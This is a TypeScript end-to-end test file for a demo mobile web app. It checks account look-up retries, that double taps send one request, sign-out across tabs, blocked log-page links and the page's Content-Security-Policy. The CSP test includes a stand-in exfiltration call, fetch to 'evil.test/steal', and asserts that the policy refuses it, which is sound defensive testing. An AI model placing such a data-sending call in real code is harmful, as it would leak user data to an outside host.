// Sign-in, sign-up, the session and the profile on a phone, against the demo build: what a double
// tap sends, a failed account look-up, sign-out across tabs, the way to the log page and the
// page's Content-Security-Policy.
import type { Page, Request } from 'playwright-core';
import { afterEach, describe, expect, it } from 'vitest';
import { DEMO_USER } from '../src/demo/seed/ids';
import { SIGN_IN_ACCOUNTS } from '../src/demo/seed/users';
import {
  addDemoFault,
  clearDemoFaults,
  input,
  launchPhone,
  push,
  readDemoDb,
  routeOnTop,
  sentRequests,
  startSignedIn,
  top,
  type Phone,
} from './support';
import { STEP_CEILING } from './ceilings';

let phone: Phone | undefined;

afterEach(async () => {
  await phone?.browser.close();
  phone = undefined;
});

/** Every request of the page, and every policy violation it reports. */
function watch(page: Page) {
  const requests: Request[] = [];
  const violations: string[] = [];
  page.on('request', (r) => requests.push(r));
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) violations.push(m.text());
  });
  return { requests, violations };
}

const signedIn = (page: Page) =>
  page.evaluate(
    () =>
      (window as unknown as { vexaDemo: { session: { auth: { isAuthenticated: boolean } } } })
        .vexaDemo.session.auth.isAuthenticated,
  );

async function typeInto(page: Page, label: string, text: string): Promise<void> {
  await input(page, label).tap();
  await input(page, label).pressSequentially(text, { delay: 15 });
}

async function entryPage(page: Page, cpf: string) {
  await page.goto('/');
  await expect.poll(() => routeOnTop(page), { timeout: STEP_CEILING }).not.toBe('/');
  await push(page, '/auth/');
  await expect.poll(() => routeOnTop(page)).toBe('/auth/');
  await typeInto(page, 'Digite seu CPF', cpf);
  await expect.poll(() => top(page).getByLabel('CPF válido').count()).toBe(1);
}

describe('the account look-up', () => {
  it('a server failure keeps the CPF on the page with a retry, which leads on', async () => {
    phone = await launchPhone();
    const { page } = phone;
    const { requests } = watch(page);
    await entryPage(page, DEMO_USER.cpf);
    await addDemoFault(page, { method: 'GET', path: '/users/passwordless/exist/', mode: 'status' });
    await top(page).getByText('Acessar', { exact: true }).tap();
    await top(page).getByText('Não foi possível verificar o seu cadastro').waitFor();
    expect(await routeOnTop(page)).toBe('/auth/');
    expect(await input(page, 'Digite seu CPF').inputValue()).toBe('529.982.247-25');
    await expect.poll(() => page.getByText('Falha ao tentar efetuar o cadastro').count()).toBe(0);
    await top(page).getByText('Tentar novamente', { exact: true }).tap();
    // The code page opens with its delivery choice.
    await page.getByText('Como você deseja receber o código de confirmação?').waitFor();
    expect(sentRequests(requests, 'GET', /\/passwordless\/exist\//)).toHaveLength(2);
  });
});

describe('a double tap', () => {
  it('on "Avançar" of the sign-up registers once', async () => {
    phone = await launchPhone();
    const { page } = phone;
    const { requests } = watch(page);
    await entryPage(page, SIGN_IN_ACCOUNTS.unknown);
    await top(page).getByText('Acessar', { exact: true }).tap();
    await top(page).getByText('Complete seus dados', { exact: true }).waitFor();
    await typeInto(page, 'Nome Completo', 'Ana Beatriz Costa');
    await typeInto(page, 'E-mail', 'ana.costa@exemplo.com.br');
    await top(page).getByRole('radio', { name: 'Aceitar os termos de uso' }).tap();
    // The answer waits, so both taps meet the same registration.
    await addDemoFault(page, {
      method: 'POST',
      path: '/users/register/passwordless$',
      mode: 'stall',
    });
    await top(page).getByText('Avançar', { exact: true }).dblclick();
    // The server took it (the stalled route runs): only then does its answer go missing.
    await expect
      .poll(async () =>
        (await readDemoDb<Array<{ cpf: string }>>(page, 'users')).some(
          (u) => u.cpf === SIGN_IN_ACCOUNTS.unknown,
        ),
      )
      .toBe(true);
    await clearDemoFaults(page);
    // The stalled one ends as a dropped answer; after "TENTAR NOVAMENTE" the app reads that the
    // account exists now, and goes on without sending it again.
    await page.getByText('TENTAR NOVAMENTE').tap();
    await page.getByText('Usuário cadastrado com sucesso!').waitFor({ timeout: STEP_CEILING });
    await page.getByText('Como você deseja receber o código de confirmação?').waitFor();
    const registrations = sentRequests(requests, 'POST', /\/users\/register\/passwordless$/);
    expect(registrations).toHaveLength(1);
    expect(registrations[0].headers()['idempotency-key']).toBeTruthy();
  });

  it('on "SALVAR" of the profile saves once', async () => {
    const started = await startSignedIn();
    phone = started;
    const { page, requests } = started;
    await push(page, '/user/data/');
    await top(page).getByTestId('my-data').waitFor({ timeout: STEP_CEILING });
    await addDemoFault(page, { method: 'PUT', path: `/users/${DEMO_USER.id}$`, mode: 'stall' });
    await top(page).locator('.vexa-profile-save .vexa-green-button').first().dblclick();
    await expect
      .poll(() => sentRequests(requests, 'PUT', new RegExp(`/users/${DEMO_USER.id}$`)).length)
      .toBe(1);
    await clearDemoFaults(page);
    // A save the fault held ends as a dropped connection, which "TENTAR NOVAMENTE" sends once
    // more; one that reached the server after the fault went is answered.
    const saved = page.getByText('Usuário atualizado com sucesso');
    await expect
      .poll(
        async () => {
          const retry = page.getByText('TENTAR NOVAMENTE');
          if ((await retry.count()) > 0) await retry.tap().catch(() => undefined);
          return saved.count();
        },
        { timeout: STEP_CEILING },
      )
      .toBe(1);
    const puts = sentRequests(requests, 'PUT', new RegExp(`/users/${DEMO_USER.id}$`));
    expect(puts.length).toBeLessThanOrEqual(2);
    // Every request on the wire after the double tap is the one save, or its one resend.
    expect(new Set(puts.map((r) => r.postData())).size).toBe(1);
  });
});

describe('the session', () => {
  it('a sign-out in one tab signs every other tab out', async () => {
    const started = await startSignedIn();
    phone = started;
    const other = await started.context.newPage();
    await other.goto('/');
    await expect.poll(() => routeOnTop(other), { timeout: STEP_CEILING }).toBe('/shopping/detail/');
    expect(await signedIn(other)).toBe(true);
    await started.page.evaluate(() =>
      (
        window as unknown as { vexaDemo: { session: { auth: { logout(): Promise<void> } } } }
      ).vexaDemo.session.auth.logout(),
    );
    await expect.poll(() => signedIn(started.page)).toBe(false);
    await expect.poll(() => signedIn(other), { timeout: STEP_CEILING }).toBe(false);
    await other.getByText('Sua sessão foi encerrada. Entre novamente para continuar.').waitFor();
    const user = await other.evaluate(
      () =>
        (window as unknown as { vexaDemo: { session: { auth: { user: unknown } } } }).vexaDemo
          .session.auth.user,
    );
    expect(user).toBeNull();
  });

  it('no link opens the log page', async () => {
    const started = await startSignedIn();
    phone = started;
    const { page } = started;
    await page.evaluate(() =>
      (
        window as unknown as { vexaDemo: { links: { handleURI(u: URL): Promise<void> } } }
      ).vexaDemo.links.handleURI(new URL('https://app.vexa.test/log')),
    );
    await push(page, '/log/');
    // A page pushed after them lands on top of the home, with no log between.
    await push(page, '/shopping/contact/');
    await expect.poll(() => routeOnTop(page)).toBe('/shopping/contact/');
    await expect.poll(() => page.locator('.vexa-route[data-route="/log/"]').count()).toBe(0);
  });
});

describe('the Content-Security-Policy', () => {
  it('is in the page and lets the signed-in start run without a violation', async () => {
    const browser = await launchPhone();
    phone = browser;
    const { page } = browser;
    const { violations } = watch(page);
    await page.goto('/');
    const policy = await page
      .locator('meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content');
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain('https://auth.vexa.test');
    expect(policy).toMatch(/img-src 'self' blob: data: https:\/\/images\.vexa\.test/);
    await expect.poll(() => routeOnTop(page), { timeout: STEP_CEILING }).not.toBe('/');
    expect(violations).toEqual([]);
    // Outside scripts and calls are refused.
    const outside = await page.evaluate(async () => {
      try {
        await fetch('https://evil.test/steal');
        return 'sent';
      } catch {
        return 'refused';
      }
    });
    expect(outside).toBe('refused');
    expect(violations.join('\n')).toContain('evil.test');
  });
});
